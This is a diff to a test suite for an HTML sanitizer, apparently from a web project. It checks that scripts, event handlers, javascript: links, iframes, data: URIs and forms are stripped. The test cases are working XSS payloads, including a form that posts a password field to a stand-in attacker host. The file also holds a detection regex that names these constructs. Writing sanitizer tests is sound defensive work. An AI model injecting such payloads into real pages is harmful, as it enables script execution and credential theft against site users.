@@ -15,9 +15,11 @@ describe('sanitizeHtml', () => {
     ['javascript: link', '<a href="javascript:window.stolen=1">点此</a>'],
     ['mixed-case javascript: link with spaces', '<a href=" JaVaScRiPt:window.stolen=1">点此</a>'],
     ['svg with onload', '<svg onload="window.stolen=1"><circle r="4"/></svg>'],
-    ['iframe', '<iframe src="https://evil.example.com"></iframe>'],
+    ['iframe', '<iframe srcdoc="<script>window.stolen=1</script>"></iframe>'],
     ['inline style and event on text', '<p style="position:fixed;inset:0" onclick="window.stolen=1">文字</p>'],
     ['data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
+    ['form posting elsewhere', '<form action="https://evil.example.com"><input name="pwd"></form>'],
+    ['several at once', '<script>1</script><img src=x onerror=alert(1)><a href="javascript:1">a</a><style>*{}</style>'],
   ])('drops every active part: %s', (_name, html) => {
     const out = sanitizeHtml(html)
     expect(out).not.toMatch(/<script|onerror|onload|onclick|javascript:|<iframe|<svg|<form|<input|style=|data:/i)
